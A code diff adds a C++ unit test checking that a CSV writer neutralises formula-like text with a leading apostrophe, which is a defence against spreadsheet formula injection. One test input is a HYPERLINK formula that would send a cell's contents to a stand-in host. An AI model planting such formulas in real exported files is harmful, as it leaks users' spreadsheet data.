@@ -102,6 +102,32 @@ TEST(Csv, WrittenFieldsReadBackWhateverTheyHold) {
   EXPECT_EQ(files::decodeText(utf8), QStringLiteral("Şahin"));
 }
 
+// A text a spreadsheet would take for a formula ("=", "+", "-", "@" first; quoted too) is written with an
+// apostrophe before it, which a spreadsheet shows as text, and comes back as it was.
+TEST(Csv, FormulaLikeTextsAreWrittenAsTextAndReadBackAsTheyWere) {
+  const std::pair<QString, QString> faelle[] = {
+      {"=1+1", "\"'=1+1\""},
+      {"=HYPERLINK(\"http://x/?\"&A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\""},
+      {"@SUM(A1)", "\"'@SUM(A1)\""},
+      {"+49 351 1", "\"'+49 351 1\""},
+      {"-2+3", "\"'-2+3\""},
+      {"'=schon", "\"''=schon\""},
+      {"''@", "\"'''@\""},
+      {"-", "\"-\""},
+      {"+-", "\"+-\""},
+      {"'s Hertogenbosch", "'s Hertogenbosch"},
+      {"2-", "\"2-\""},
+      {"Weg 8", "Weg 8"},
+  };
+  for (const auto& [wert, geschrieben] : faelle) {
+    SCOPED_TRACE(wert.toStdString());
+    EXPECT_EQ(files::csvTextField(wert), geschrieben);
+    const QList<QStringList> zurueck = files::parseCsv(files::csvTextField(wert) + QStringLiteral("\r\n"));
+    ASSERT_EQ(zurueck.size(), 1);
+    EXPECT_EQ(files::csvTextValue(zurueck.at(0).value(0)), wert);
+  }
+}
+
 TEST(Csv, FilesThatCannotBeReadOrAreTooLargeAreRefused) {
   test::TempDir dir;
   QList<QStringList> records;
